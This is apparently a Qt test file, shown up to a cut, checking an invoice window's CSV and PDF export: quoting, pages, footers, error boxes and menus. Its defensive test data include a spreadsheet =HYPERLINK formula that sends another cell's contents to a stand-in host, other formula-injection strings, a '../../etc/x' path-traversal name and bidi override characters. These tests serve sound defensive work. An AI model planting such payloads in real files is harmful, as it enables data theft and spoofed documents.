// The invoice taken elsewhere: the CSV and the PDF of the demo company's invoice 1007 as the window
// exports them, read back; only the invoice's own rows after a failed refresh and after navigator
// moves; delimited text's quoting and formulas; pages and their footers; long texts
// and direction controls in print; a file that cannot be written; no invoice to print; the print
// preview; the window's keys and the grids' menus.

#include "application.h"
#include "dbedit.h"
#include "dbgrid.h"
#include "delimitedtext.h"
#include "form1.h"
#include "gridcopy.h"
#include "invoicedocument.h"
#include "invoiceoutput.h"
#include "invoicewriter.h"
#include "programtesting.h"
#include "testmain.h"
#include "testsupport.h"
#include "widgettesting.h"

#include <QClipboard>
#include <QLineEdit>
#include <QMessageBox>
#include <QPageSize>
#include <QPrintPreviewDialog>
#include <QPrintPreviewWidget>
#include <QPrinter>
#include <QProcess>
#include <QPushButton>
#include <QScopeGuard>
#include <QStandardPaths>
#include <QToolButton>

using namespace orvane;
using namespace orvane::testing;

namespace {

// The error boxes' caption: the title of the running executable, this test's own.
const QString kCaption = "tst_invoiceexport: ";

// Delimited text back into rows of fields: quoted fields may hold the separator, doubled quotes and
// line breaks; lines end in CR LF.
QList<QStringList> readDelimited(const QString &text, QChar separator)
{
    QList<QStringList> rows;
    QStringList row;
    QString field;
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (quoted) {
            if (c == u'"' && i + 1 < text.size() && text[i + 1] == u'"')
                field += c, ++i;
            else if (c == u'"')
                quoted = false;
            else
                field += c;
        } else if (c == u'"') {
            quoted = true;
        } else if (c == separator) {
            row << field;
            field.clear();
        } else if (c == u'\r' && i + 1 < text.size() && text[i + 1] == u'\n') {
            row << field;
            rows << row;
            row.clear();
            field.clear();
            ++i;
        } else {
            field += c;
        }
    }
    if (!row.isEmpty() || !field.isEmpty())
        rows << (row << field);
    return rows;
}

// The text a PDF tool reads off pages first to last (0: to the end); empty when it fails.
QString pdfText(const QString &pdf, int first = 1, int last = 0)
{
    QProcess tool;
    QStringList arguments{"-layout", "-f", QString::number(first)};
    if (last > 0)
        arguments << "-l" << QString::number(last);
    tool.start("pdftotext", arguments << pdf << "-");
    tool.waitForFinished(10000);
    return QString::fromUtf8(tool.readAllStandardOutput());
}

int pdfPages(const QString &pdf)
{
    QProcess tool;
    tool.start("pdfinfo", {pdf});
    tool.waitForFinished(10000);
    const QString info = QString::fromUtf8(tool.readAllStandardOutput());
    static const QRegularExpression pages("^Pages:\\s+(\\d+)$", QRegularExpression::MultilineOption);
    const auto match = pages.match(info);
    return match.hasMatch() ? match.captured(1).toInt() : -1;
}

// A document of the given rows, each a line of a long invoice.
InvoiceDocument longInvoice(int lines)
{
    InvoiceDocument invoice;
    invoice.title = "Factura 9";
    invoice.header = {{"Folio", "9"}, {"Cliente", "Ferretería López"}};
    DocumentTable table{"Líneas", {"Producto", "Descripción", "Importe"}, {false, false, true}, {60, 360, 90}, {}};
    for (int i = 1; i <= lines; ++i)
        table.rows << QStringList{QString("P%1").arg(i, 4, 10, QChar('0')), "Tornillo", QString::number(i)};
    invoice.tables << table << DocumentTable{"Notas de crédito", {"Fecha", "Folio"}, {false, true}, {80, 50}, {}};
    invoice.company = "EMPRESA";
    invoice.printed = "05/03/2026 10:15";
    return invoice;
}

// An invoice holding `field` once in its header and once in a line, and the CSV that writes it as
// `written`.
InvoiceDocument oneFieldInvoice(const QString &field)
{
    InvoiceDocument invoice;
    invoice.title = "Factura 1";
    invoice.header = {{"Cliente", field}};
    invoice.tables = {{"Líneas", {"Descripción", "Importe"}, {false, true}, {360, 90}, {{field, "1"}}}};
    return invoice;
}
QString oneFieldCsv(const QString &written, QChar separator)
{
    const QString s(separator);
    return "Factura 1\r\nCliente" + s + written + "\r\n\r\nLíneas\r\nDescripción" + s + "Importe\r\n" + written + s +
           "1\r\n";
}

// The rows of one titled table of an exported invoice: those after its title and column titles, up
// to the blank line before the next table.
QList<QStringList> csvSection(const QList<QStringList> &csv, const QString &title)
{
    QList<QStringList> rows;
    qsizetype i = csv.indexOf(QStringList{title});
    if (i < 0)
        return {{"<no table " + title + ">"}};
    for (i += 2; i < csv.size() && csv[i] != QStringList{QString()}; ++i)
        rows << csv[i];
    return rows;
}

} // namespace

class TestInvoiceExport : public QObject
{
    Q_OBJECT
    ProgramFixture m_program;
    std::unique_ptr<QTemporaryDir> m_out; // where a case's exports go
    QStringList m_asked;                  // the names the export's file question suggested
    QString m_answer;                     // what it answers
    TForm1 *m_form = nullptr;

    // The demo company, as the program's own settings name it; the window shown on invoice 1007.
    void openOn1007()
    {
        m_program.useDemoCompany();
        if (QTest::currentTestFailed())
            return;
        m_form = m_program.start();
        QVERIFY(m_form);
        m_form->invoiceOutput()->setFileQuestion([this](QWidget *, const QString &suggested) {
            m_asked << suggested;
            return m_answer;
        });
        m_form->showFirstTime();
        QVERIFY(QTest::qWaitForWindowActive(m_form));
        m_form->part<QLineEdit>("Edit2")->setText("1007");
        QTest::mouseClick(m_form->part<QPushButton>("Button1"), Qt::LeftButton);
        QCOMPARE(m_form->part<TDBEdit>("DBEdit1")->text(), QString("1007"));
        QVERIFY2(m_program.boxes().isEmpty(), qPrintable(m_program.boxes().join('\n')));
    }

    // Ctrl+E from the focused control, the file question answered with the name.
    void exportTo(const QString &name, QWidget *from)
    {
        m_answer = name.isEmpty() ? QString() : m_out->filePath(name);
        from->setFocus();
        QTest::keyClick(from, Qt::Key_E, Qt::ControlModifier);
    }

    // The invoice exported from the window as a CSV file of that name, read back.
    QList<QStringList> exportedCsv(const QString &name)
    {
        exportTo(name, m_form->part<TDBEdit>("DBEdit1"));
        QFile file(m_out->filePath(name));
        if (!file.open(QIODevice::ReadOnly))
            return {};
        const QChar separator = QLocale::system().decimalPoint() == "," ? u';' : u',';
        return readDelimited(QString::fromUtf8(file.readAll().mid(3)), separator);
    }

    void search(const QString &folio)
    {
        m_form->part<QLineEdit>("Edit2")->setText(folio);
        QTest::mouseClick(m_form->part<QPushButton>("Button1"), Qt::LeftButton);
        QCOMPARE(m_form->part<TDBEdit>("DBEdit1")->text(), folio);
    }

    // What the window shows of the invoice, in the exported order: the header's label and box, each
    // grid's title, column titles and rows.
    QList<QStringList> shownRows() const
    {
        QList<QStringList> rows{{"Factura 1007"}};
        const std::pair<const char *, QLineEdit *> boxes[] = {
            {"Folio", m_form->part<TDBEdit>("DBEdit1")},   {"Fecha", m_form->part<TDBEdit>("DBEdit2")},
            {"Cliente", m_form->part<TDBEdit>("DBEdit3")}, {"Importe", m_form->part<QLineEdit>("Edit1")},
            {"IVA", m_form->part<TDBEdit>("DBEdit5")},     {"Total", m_form->part<TDBEdit>("DBEdit6")}};
        for (const auto &[label, box] : boxes)
            rows << QStringList{label, box->text()};
        const std::pair<const char *, TDBGrid *> grids[] = {{"Líneas", m_form->part<TDBGrid>("DBGrid1")},
                                                            {"Pagos efectuados", m_form->part<TDBGrid>("DBGrid2")},
                                                            {"Notas de crédito", m_form->part<TDBGrid>("DBGrid3")},
                                                            {"Reconciliaciones", m_form->part<TDBGrid>("DBGrid4")}};
        for (const auto &[title, grid] : grids) {
            rows << QStringList{QString()} << QStringList{QString::fromUtf8(title)};
            const DataGridModel *model = grid->dataModel();
            QStringList titles;
            for (int c = 0; c < model->columnCount(); ++c)
                titles << model->headerData(c, Qt::Horizontal).toString();
            rows << titles;
            for (int r = 0; r < model->tableRows(); ++r) {
                QStringList cells;
                for (int c = 0; c < model->columnCount(); ++c)
                    cells << model->index(r, c).data().toString();
                rows << cells;
            }
        }
        return rows;
    }

private slots:
    void initTestCase()
    {
        qputenv("HOME", m_program.home().path().toUtf8()); // the suggested folder is the user's own
    }

    void init() { m_out = std::make_unique<QTemporaryDir>(); }

    void cleanup()
    {
        m_program.reset();
        m_form = nullptr;
        m_asked.clear();
    }

    // The CSV read back field by field is what the window shows: the header's boxes, then each grid
    // under its title and column titles, a change typed into a grid and not yet saved as it shows.
    // UTF-8 with a byte order mark; fields separated by the list separator of the user's decimal
    // separator.
    void csvOfInvoice1007()
    {
        openOn1007();
        m_form->part<TADOTable>("ADOTable3")->edit();
        m_form->part<TADOTable>("ADOTable3")->setFieldValue("DocNum", Value(4242));
        const auto unsaved = qScopeGuard([this] { m_form->part<TADOTable>("ADOTable3")->cancel(); });
        exportTo("factura.csv", m_form->part<TDBEdit>("DBEdit1"));
        QVERIFY2(m_program.boxes().isEmpty(), qPrintable(m_program.boxes().join('\n')));
        QCOMPARE(m_asked.size(), 1);
        QCOMPARE(QFileInfo(m_asked[0]).fileName(), QString("Factura 1007.pdf"));
#ifdef Q_OS_WIN
        // Windows names the profile's folders itself, whatever HOME says: the user's documents.
        const QString folder = QStandardPaths::writableLocation(QStandardPaths::DocumentsLocation);
#else
        // The home has no documents folder: the dialog starts at home, not where the program started.
        const QString folder = QDir(m_program.home().path()).absolutePath();
#endif
        QCOMPARE(QFileInfo(m_asked[0]).absolutePath(), folder);
        QFile file(m_out->filePath("factura.csv"));
        QVERIFY(file.open(QIODevice::ReadOnly));
        const QByteArray bytes = file.readAll();
        QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
        // ';' where numbers are written with a decimal comma, ',' where with a point (this suite runs
        // once more with LC_ALL=es_ES.UTF-8).
        const QChar separator = QLocale::system().decimalPoint() == "," ? u';' : u',';
        QVERIFY2(bytes.contains(QString("Folio" + QString(separator) + "1007\r\n").toUtf8()), bytes.left(200));
        const QList<QStringList> read = readDelimited(QString::fromUtf8(bytes.mid(3)), separator);
        const QList<QStringList> shown = shownRows();
        QCOMPARE(read.size(), shown.size());
        for (qsizetype i = 0; i < shown.size(); ++i)
            QCOMPARE(read[i], shown[i]);
        // The invoice's lines and payment are there, not only titles.
        QVERIFY(m_form->part<TDBGrid>("DBGrid1")->dataModel()->tableRows() > 0);
        QVERIFY(m_form->part<TDBGrid>("DBGrid2")->dataModel()->tableRows() > 0);
        QVERIFY(read.contains(QStringList{"Folio", "1007"}));
        QCOMPARE(csvSection(read, "Pagos efectuados").value(0).value(1), QString("4242"));
    }

    // A search whose refresh fails (1005's payment is missing) after another customer's invoice with a
    // credit note (1009's): the box as ever, then no grid, no CSV and no printed copy holds 1009's credit
    // note. The copies hold what is 1005's own: its lines and its reconciliation, which the search did
    // not reach, and no credit notes, which need the payment.
    void failedRefreshExportsOnlyItsRows()
    {
        openOn1007();
        search("1009");
        const QString note1009 = m_form->part<TDBGrid>("DBGrid3")->dataModel()->index(0, 1).data().toString();
        QCOMPARE(note1009, QString("7003"));
        search("1005");
        QCOMPARE(m_program.boxes(),
                 QStringList{kCaption + "Could not convert variant of type (Null) into type (Int64)"});
        for (TDBGrid *grid :
             {m_form->part<TDBGrid>("DBGrid2"), m_form->part<TDBGrid>("DBGrid3"), m_form->part<TDBGrid>("DBGrid4")})
            QCOMPARE(grid->dataModel()->tableRows(), 0);

        const QList<QStringList> csv = exportedCsv("1005.csv");
        QCOMPARE(m_program.boxes().size(), 1);
        QCOMPARE(csv.value(0), QStringList{"Factura 1005"});
        QCOMPARE(csvSection(csv, "Líneas").size(), m_form->part<TDBGrid>("DBGrid1")->dataModel()->tableRows());
        QCOMPARE(csvSection(csv, "Notas de crédito"), QList<QStringList>());
        QCOMPARE(csvSection(csv, "Reconciliaciones").size(), 1);
        for (const QStringList &row : csv)
            QVERIFY2(!row.contains(note1009), qPrintable(row.join('|')));

        const InvoiceDocument printed = m_form->invoiceDocument();
        QCOMPARE(printed.tables.size(), 4);
        QCOMPARE(printed.tables[1].rows, QList<QStringList>());
        QCOMPARE(printed.tables[2].rows, QList<QStringList>());
        QCOMPARE(printed.tables[3].rows.size(), 1);
    }

    // A refresh failing at its first step (1002 has no total) leaves every detail grid without rows;
    // the copies still hold the invoice's own lines, payment and reconciliations, read for them.
    void untiedGridsCopyTheInvoicesRows()
    {
        m_program.useDemoCompany();
        m_program.database().open()->execute("UPDATE \"OINV\" SET \"DocTotal\" = NULL WHERE \"DocEntry\" = 2");
        m_form = m_program.start();
        QVERIFY(m_form);
        m_form->showFirstTime();
        QTest::mouseClick(m_form->part<TDBNavigator>("DBNavigator1")->button(nbNext), Qt::LeftButton);
        QCOMPARE(m_form->part<TDBEdit>("DBEdit1")->text(), QString("1002"));
        QCOMPARE(m_program.boxes(),
                 QStringList{kCaption + "Could not convert variant of type (Null) into type (Double)"});
        for (TDBGrid *grid :
             {m_form->part<TDBGrid>("DBGrid1"), m_form->part<TDBGrid>("DBGrid2"), m_form->part<TDBGrid>("DBGrid3")})
            QCOMPARE(grid->dataModel()->tableRows(), 0);

        const InvoiceDocument printed = m_form->invoiceDocument();
        const auto db = m_program.database().open();
        auto lines =
            db->query("SELECT \"ItemCode\", \"Dscription\" FROM \"INV1\" WHERE \"DocEntry\" = 2 ORDER BY \"LineNum\"");
        std::vector<Column> columns;
        for (const ColumnInfo &info : lines->columns())
            columns.emplace_back(info);
        while (lines->fetch(columns, 100) > 0) {
        }
        QVERIFY(columns[0].size() > 0);
        QCOMPARE(printed.tables[0].rows.size(), qsizetype(columns[0].size()));
        for (std::size_t r = 0; r < columns[0].size(); ++r)
            QCOMPARE(printed.tables[0].rows[qsizetype(r)].mid(0, 2),
                     (QStringList{columns[0].value(r).toString(), columns[1].value(r).toString()}));
        QCOMPARE(printed.tables[1].rows.size(), 1);
        QCOMPARE(printed.tables[1].rows[0].value(1), QString("5003")); // the payment's folio
        QCOMPARE(printed.tables[3].rows.size(), 2);
    }

    // The reconciliations grid keeps the last search's (1012's two) through navigator moves; the
    // exported and printed copies hold the reconciliations of the invoice they are of: none of 1013,
    // one of 1015.
    void reconciliationsOfTheInvoicePrinted()
    {
        openOn1007();
        search("1012");
        QCOMPARE(m_form->part<TDBGrid>("DBGrid4")->dataModel()->tableRows(), 2);
        QTest::mouseClick(m_form->part<TDBNavigator>("DBNavigator1")->button(nbNext), Qt::LeftButton);
        QCOMPARE(m_form->part<TDBEdit>("DBEdit1")->text(), QString("1013"));
        QCOMPARE(m_form->part<TDBGrid>("DBGrid4")->dataModel()->tableRows(), 2);
        QCOMPARE(csvSection(exportedCsv("1013.csv"), "Reconciliaciones"), QList<QStringList>());
        QCOMPARE(m_form->invoiceDocument().tables[3].rows, QList<QStringList>());

        QTest::mouseClick(m_form->part<TDBNavigator>("DBNavigator1")->button(nbNext), Qt::LeftButton);
        QTest::mouseClick(m_form->part<TDBNavigator>("DBNavigator1")->button(nbNext), Qt::LeftButton);
        QCOMPARE(m_form->part<TDBEdit>("DBEdit1")->text(), QString("1015"));
        QCOMPARE(m_form->part<TDBGrid>("DBGrid4")->dataModel()->tableRows(), 2);
        QCOMPARE(csvSection(exportedCsv("1015.csv"), "Reconciliaciones").size(), 1);
        QCOMPARE(m_form->invoiceDocument().tables[3].rows.size(), 1);
        // The copies left the grid as it was.
        QCOMPARE(m_form->part<TADOTable>("ADOTable5")->Filter(), QString("InitObjAbs=12"));
        QVERIFY2(m_program.boxes().isEmpty(), qPrintable(m_program.boxes().join('\n')));
    }

    // Fields that hold the separator, a quote or a line break are quoted, quotes doubled; a comma is
    // plain text where fields are separated by semicolons, as in a region writing decimal commas.
    void csvQuoting_data()
    {
        QTest::addColumn<QString>("field");
        QTest::addColumn<QChar>("separator");
        QTest::addColumn<QString>("written");
        QTest::newRow("plain") << "Ferretería López" << QChar(';') << "Ferretería López";
        QTest::newRow("decimal comma") << "1.160,5" << QChar(';') << "1.160,5";
        QTest::newRow("comma, comma-separated") << "185,6" << QChar(',') << "\"185,6\"";
        QTest::newRow("semicolon") << "A;B" << QChar(';') << "\"A;B\"";
        QTest::newRow("quotes") << "Tubo 3/4\" \"PVC\"" << QChar(',') << "\"Tubo 3/4\"\" \"\"PVC\"\"\"";
        QTest::newRow("line break") << "Calle 5\nCentro" << QChar(';') << "\"Calle 5\nCentro\"";
        QTest::newRow("carriage return") << "a\rb" << QChar(';') << "\"a\rb\"";
        QTest::newRow("empty") << "" << QChar(';') << "";
    }
    void csvQuoting()
    {
        QFETCH(QString, field);
        QFETCH(QChar, separator);
        QFETCH(QString, written);
        const QString csv = invoiceCsv(oneFieldInvoice(field), separator);
        QCOMPARE(csv, oneFieldCsv(written, separator));
        QCOMPARE(readDelimited(csv, separator)[1], QStringList({"Cliente", field}));
    }

    // A text a spreadsheet would run as a formula (a link carrying other cells' contents, a sum) goes
    // out as text, behind an apostrophe and quoted as any field; numbers as the program shows them, in
    // the region's form, stay numbers, and texts merely holding '=' or a date stay as they are.
    void csvFormulas_data()
    {
        QTest::addColumn<QString>("field");
        QTest::addColumn<QChar>("separator");
        QTest::addColumn<QString>("written");
        const QString link = "=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver factura\")";
        const QString linkWritten = "\"'=HYPERLINK(\"\"http://x.example/?d=\"\"&A1,\"\"Ver factura\"\")\"";
        QTest::newRow("hyperlink, semicolons") << link << QChar(';') << linkWritten;
        QTest::newRow("hyperlink, commas") << link << QChar(',') << linkWritten;
        QTest::newRow("sum") << "=1+1" << QChar(';') << "'=1+1";
        QTest::newRow("at") << "@SUM(A1:A9)" << QChar(';') << "'@SUM(A1:A9)";
        QTest::newRow("plus") << "+1" << QChar(',') << "'+1";
        QTest::newRow("minus, a formula of digits") << "-1+2" << QChar(',') << "'-1+2";
        QTest::newRow("negative number") << "-4.50" << QChar(',') << "-4.50";
        QTest::newRow("negative with groups") << "-1,234.50" << QChar(',') << "\"-1,234.50\"";
        QTest::newRow("negative, decimal comma") << "-1.234,50" << QChar(';') << "-1.234,50";
        QTest::newRow("negative, general form") << "-1.5E-20" << QChar(',') << "-1.5E-20";
        QTest::newRow("dash") << "- guion" << QChar(';') << "'- guion";
        QTest::newRow("dash alone") << "-" << QChar(';') << "'-";
        QTest::newRow("tab") << "\t=1+1" << QChar(';') << "'\t=1+1";
        QTest::newRow("carriage return") << "\r=1+1" << QChar(';') << "\"'\r=1+1\"";
        QTest::newRow("empty") << "" << QChar(';') << "";
        QTest::newRow("date") << "15/03/2026" << QChar(';') << "15/03/2026";
        QTest::newRow("equals inside") << "Total = 5" << QChar(';') << "Total = 5";
    }
    void csvFormulas()
    {
        QFETCH(QString, field);
        QFETCH(QChar, separator);
        QFETCH(QString, written);
        QCOMPARE(invoiceCsv(oneFieldInvoice(field), separator), oneFieldCsv(written, separator));
    }

    // The name the save dialog offers: the title as it stands where it can be a file's name, and
    // never a path into another folder.
    void suggestedName_data()
    {
        QTest::addColumn<QString>("title");
        QTest::addColumn<QString>("name");
        QTest::newRow("plain") << "Factura 1007"
                               << "Factura 1007.pdf";
        QTest::newRow("folder separators") << "Factura A/12\\3"
                                           << "Factura A_12_3.pdf";
        QTest::newRow("parent folder") << "../../etc/x"
                                       << "_.._etc_x.pdf";
        QTest::newRow("reserved on Windows") << "Factura 1:2*3?\"4\"<5>|6"
                                             << "Factura 1_2_3__4__5__6.pdf";
        QTest::newRow("control character") << "Factura\t1\n2"
                                           << "Factura_1_2.pdf";
        QTest::newRow("trailing dots and blanks") << "Factura 7. . "
                                                  << "Factura 7.pdf";
        QTest::newRow("nothing left") << "..."
                                      << "Factura.pdf";
    }
    void suggestedName()
    {
        QFETCH(QString, title);
        QFETCH(QString, name);
        QCOMPARE(exportFileName(title, "pdf"), name);
    }

    // The PDF of invoice 1007 as a PDF tool reads it: one page with the title, the header's boxes,
    // each table's title, every line's product, and the footer.
    void pdfOfInvoice1007()
    {
        if (QStandardPaths::findExecutable("pdftotext").isEmpty() ||
            QStandardPaths::findExecutable("pdfinfo").isEmpty())
            QSKIP("no pdftotext or pdfinfo (Debian's poppler-utils)");
        openOn1007();
        exportTo("factura.pdf", m_form->part<TDBGrid>("DBGrid1"));
        QVERIFY2(m_program.boxes().isEmpty(), qPrintable(m_program.boxes().join('\n')));
        const QString pdf = m_out->filePath("factura.pdf");
        QCOMPARE(pdfPages(pdf), 1);
        const QString text = pdfText(pdf);
        QStringList expected{"Factura 1007",     "Base de datos: company", "Página 1 de 1",    "Líneas",
                             "Pagos efectuados", "Notas de crédito",       "Reconciliaciones", "Producto",
                             "Descripción"};
        for (QLineEdit *box :
             {static_cast<QLineEdit *>(m_form->part<TDBEdit>("DBEdit2")),
              static_cast<QLineEdit *>(m_form->part<TDBEdit>("DBEdit3")), m_form->part<QLineEdit>("Edit1"),
              static_cast<QLineEdit *>(m_form->part<TDBEdit>("DBEdit6"))})
            expected << box->text();
        const DataGridModel *lines = m_form->part<TDBGrid>("DBGrid1")->dataModel();
        for (int r = 0; r < lines->tableRows(); ++r)
            expected << lines->index(r, 0).data().toString() << lines->index(r, 1).data().toString();
        for (const QString &piece : expected)
            QVERIFY2(text.contains(piece), qPrintable(piece + " not in:\n" + text));
        QVERIFY(text.contains(QRegularExpression("Impreso el \\S+")));
    }

    // A long invoice runs over pages: each has the footer with its number, and the table's title row
    // again at its top; an empty table says so.
    void pagesAndFooters()
    {
        if (QStandardPaths::findExecutable("pdftotext").isEmpty() ||
            QStandardPaths::findExecutable("pdfinfo").isEmpty())
            QSKIP("no pdftotext or pdfinfo (Debian's poppler-utils)");
        const QString pdf = m_out->filePath("long.pdf");
        saveInvoicePdf(longInvoice(150), pdf, QPageSize(QPageSize::A4));
        const int pages = pdfPages(pdf);
        QVERIFY2(pages >= 3, qPrintable(QString::number(pages)));
        for (int page = 1; page <= pages; ++page) {
            const QString text = pdfText(pdf, page, page);
            QVERIFY2(text.contains(QString("Página %1 de %2").arg(page).arg(pages)), qPrintable(text));
            QVERIFY(text.contains("Base de datos: EMPRESA · Impreso el 05/03/2026 10:15"));
            if (page < pages)
                QVERIFY2(text.contains(QRegularExpression("Producto\\s+Descripción\\s+Importe")), qPrintable(text));
        }
        const QString all = pdfText(pdf);
        QVERIFY(all.contains("P0001") && all.contains("P0150"));
        QVERIFY(all.contains(QRegularExpression("Notas de crédito\\s+Sin registros\\.")));
    }

    // A text of a megabyte, in the header and in a line, prints cut after 4000 characters with "…":
    // the PDF is made in a moment (it took 40 s) and holds the beginning of each text, not the rest.
    void longTextsCut()
    {
        if (QStandardPaths::findExecutable("pdftotext").isEmpty())
            QSKIP("no pdftotext (Debian's poppler-utils)");
        // Words of eight characters: 500 of them make the 4000 kept.
        auto words = [](char letter) {
            QString text;
            for (int i = 0; text.size() < (1 << 20); ++i)
                text += QString("%1%2 ").arg(QChar(letter)).arg(i, 6, 10, QChar('0'));
            return text;
        };
        InvoiceDocument invoice = longInvoice(1);
        invoice.header << std::pair<QString, QString>{"Comentarios", words('c')};
        invoice.tables[0].rows[0][1] = words('d');
        const QString pdf = m_out->filePath("long.pdf");
        saveInvoicePdf(invoice, pdf, QPageSize(QPageSize::A4));
        const QString text = pdfText(pdf);
        for (const char *kept : {"c000000", "c000499", "d000000", "d000499"})
            QVERIFY2(text.contains(kept), kept);
        for (const char *cut : {"c000500", "d000500"})
            QVERIFY2(!text.contains(cut), cut);
        QCOMPARE(text.count(QRegularExpression("[cd]000499\\s*…")), 2);
    }

    // A page range chosen in the print dialog is honoured: pages 2 to 2 of a long invoice print that
    // page alone, numbered as in the whole; a range past the end prints what there is of it.
    void printedPageRange_data()
    {
        QTest::addColumn<int>("from");
        QTest::addColumn<int>("to");
        QTest::addColumn<QStringList>("numbers");
        QTest::newRow("second page") << 2 << 2 << QStringList{"2"};
        QTest::newRow("second and third") << 2 << 3 << QStringList{"2", "3"};
        QTest::newRow("from the third on") << 3 << 99 << QStringList{"3", "4"};
    }
    void printedPageRange()
    {
        QFETCH(int, from);
        QFETCH(int, to);
        QFETCH(QStringList, numbers);
        if (QStandardPaths::findExecutable("pdftotext").isEmpty())
            QSKIP("no pdftotext (Debian's poppler-utils)");
        const QString pdf = m_out->filePath("range.pdf");
        QPrinter printer(QPrinter::HighResolution);
        printer.setOutputFormat(QPrinter::PdfFormat);
        printer.setOutputFileName(pdf);
        printer.setPageSize(QPageSize(QPageSize::A4));
        printer.setPrintRange(QPrinter::PageRange);
        printer.setFromTo(from, to);
        printInvoice(longInvoice(150), printer);
        QCOMPARE(pdfPages(pdf), int(numbers.size()));
        const QString text = pdfText(pdf);
        QStringList printed;
        for (const QRegularExpressionMatch &m : QRegularExpression("Página (\\d+) de 4").globalMatch(text))
            printed << m.captured(1);
        QCOMPARE(printed, numbers);
        QVERIFY(!text.contains("P0001"));
    }

    // Texts print as typed: markup characters in the header stay characters, and a line break in a
    // cell breaks the line (in the printed document and in the clipboard's HTML alike).
    void textsPrintedAsTyped()
    {
        if (QStandardPaths::findExecutable("pdftotext").isEmpty())
            QSKIP("no pdftotext (Debian's poppler-utils)");
        InvoiceDocument invoice = longInvoice(1);
        invoice.header[1].second = "Pérez & Hijos <Norte>";
        invoice.tables[0].rows[0][1] = "Tornillo largo\nde acero <inox>";
        const QString pdf = m_out->filePath("typed.pdf");
        saveInvoicePdf(invoice, pdf, QPageSize(QPageSize::A4));
        const QStringList lines = pdfText(pdf).split('\n');
        auto lineWith = [&](const QString &text) {
            for (const QString &line : lines)
                if (line.contains(text))
                    return line;
            return QString("<none>");
        };
        QVERIFY2(lineWith("Pérez & Hijos <Norte>") != "<none>", qPrintable(lines.join('\n')));
        QVERIFY(lineWith("Tornillo largo") != "<none>");
        QVERIFY(!lineWith("Tornillo largo").contains("de acero"));
        QVERIFY(lineWith("de acero <inox>") != "<none>");
        QCOMPARE(htmlCellText("Pérez & Hijos <Norte>\nSur"), QString("Pérez &amp; Hijos &lt;Norte&gt;<br>Sur"));
    }

    // Characters that would show a text in another order than stored print as U+FFFD, in the title,
    // the header and the tables, whatever the document was built from.
    void directionControlsPrintedVisibly()
    {
        if (QStandardPaths::findExecutable("pdftotext").isEmpty())
            QSKIP("no pdftotext (Debian's poppler-utils)");
        const QString stored = QString::fromUtf8("Beto \u202Eotla\u202C \u200F12\u200F-34");
        InvoiceDocument invoice = longInvoice(1);
        invoice.title = QString::fromUtf8("Factura 1\u202E007");
        invoice.header[1].second = stored;
        invoice.tables[0].rows[0][1] = stored;
        const QString pdf = m_out->filePath("bidi.pdf");
        saveInvoicePdf(invoice, pdf, QPageSize(QPageSize::A4));
        const QString text = pdfText(pdf);
        QVERIFY2(text.contains(QString::fromUtf8("Factura 1\uFFFD007")), qPrintable(text));
        QCOMPARE(text.count(QString::fromUtf8("Beto \uFFFDotla\uFFFD \uFFFD12\uFFFD-34")), 2);
    }

    // A file that cannot be written: the error box names it in Spanish, and nothing is left behind.
    void failedSave_data()
    {
        QTest::addColumn<QString>("name");
        QTest::newRow("csv") << "no-such-folder/factura.csv";
        QTest::newRow("pdf") << "no-such-folder/factura.pdf";
    }
    void failedSave()
    {
        QFETCH(QString, name);
        openOn1007();
        exportTo(name, m_form->part<TDBEdit>("DBEdit1"));
        QCOMPARE(m_program.boxes().size(), 1);
        QVERIFY2(m_program.boxes()[0].startsWith(kCaption + "No se pudo guardar el archivo «" +
                                                 QDir::toNativeSeparators(m_out->filePath(name)) + "»: "),
                 qPrintable(m_program.boxes()[0]));
        QVERIFY(!QFileInfo::exists(m_out->filePath("no-such-folder")));
    }

    // Cancelling the question writes nothing; a closed invoice table has nothing to print or export,
    // and says so instead of asking for a file or showing a preview.
    void nothingToExport()
    {
        openOn1007();
        exportTo(QString(), m_form->part<TDBEdit>("DBEdit1"));
        QCOMPARE(m_asked.size(), 1);
        QVERIFY(m_program.boxes().isEmpty());
        QCOMPARE(QDir(m_out->path()).entryList(QDir::Files), QStringList());

        m_form->part<TADOTable>("ADOTable1")->close();
        exportTo("factura.csv", m_form->part<TDBEdit>("DBEdit1"));
        bool previewShown = false;
        QTimer::singleShot(0, [&] {
            if (auto *preview = qobject_cast<QPrintPreviewDialog *>(QApplication::activeModalWidget())) {
                previewShown = true;
                preview->reject();
            }
        });
        QTest::keyClick(m_form->part<TDBEdit>("DBEdit1"), Qt::Key_P, Qt::ControlModifier);
        QVERIFY(!previewShown);
        QCOMPARE(m_asked.size(), 1);
        QCOMPARE(m_program.boxes(), QStringList(2, kCaption + "No hay ninguna factura que imprimir o exportar."));
        QCOMPARE(QDir(m_out->path()).entryList(QDir::Files), QStringList());
    }

    // Ctrl+P shows the invoice in a print preview, a page of it.
    void printPreview()
    {
        openOn1007();
        int pages = -1;
        QString title;
        QTimer poll;
        connect(&poll, &QTimer::timeout, [&] {
            if (auto *preview = qobject_cast<QPrintPreviewDialog *>(QApplication::activeModalWidget())) {
                title = preview->windowTitle();
                pages = preview->findChild<QPrintPreviewWidget *>()->pageCount();
                preview->reject();
            }
        });
        poll.start(20);
        QTest::keyClick(m_form->part<TDBGrid>("DBGrid3"), Qt::Key_P, Qt::ControlModifier);
        QCOMPARE(title, QString("Imprimir factura 1007"));
        QCOMPARE(pages, 1);
        QVERIFY2(m_program.boxes().isEmpty(), qPrintable(m_program.boxes().join('\n')));
    }

    // The grids' menus offer the window's commands after the copies; Ctrl+C in a read-only box still
    // copies its text.
    void gridMenusAndBoxes()
    {
        openOn1007();
        for (TDBGrid *grid : {m_form->part<TDBGrid>("DBGrid1"), m_form->part<TDBGrid>("DBGrid2"),
                              m_form->part<TDBGrid>("DBGrid3"), m_form->part<TDBGrid>("DBGrid4")}) {
            const bool rows = grid->dataModel()->tableRows() > 0; // an empty grid has no cell to copy
            QCOMPARE(contextMenu(grid->viewport(), QPoint(20, 5)),
                     QStringList({rows ? "Copiar celda" : "[Copiar celda]", rows ? "Copiar fila" : "[Copiar fila]",
                                  "Copiar todo", "", "Exportar factura…", "Imprimir factura…"}));
        }
        m_answer = m_out->filePath("menu.csv");
        contextMenu(m_form->part<TDBGrid>("DBGrid2")->viewport(), QPoint(20, 5), "Exportar factura…");
        QVERIFY(QFileInfo::exists(m_out->filePath("menu.csv")));

        m_form->part<TDBEdit>("DBEdit3")->setFocus();
        m_form->part<TDBEdit>("DBEdit3")->selectAll();
